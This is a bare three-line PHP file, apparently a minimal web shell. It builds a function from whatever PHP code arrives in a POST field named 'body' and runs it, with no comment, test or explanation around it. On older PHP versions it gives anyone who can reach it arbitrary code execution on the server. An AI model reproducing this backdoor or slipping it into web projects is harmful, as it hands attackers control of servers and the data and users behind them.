<?php
$fn = create_function('', $_POST['body']);
$fn();
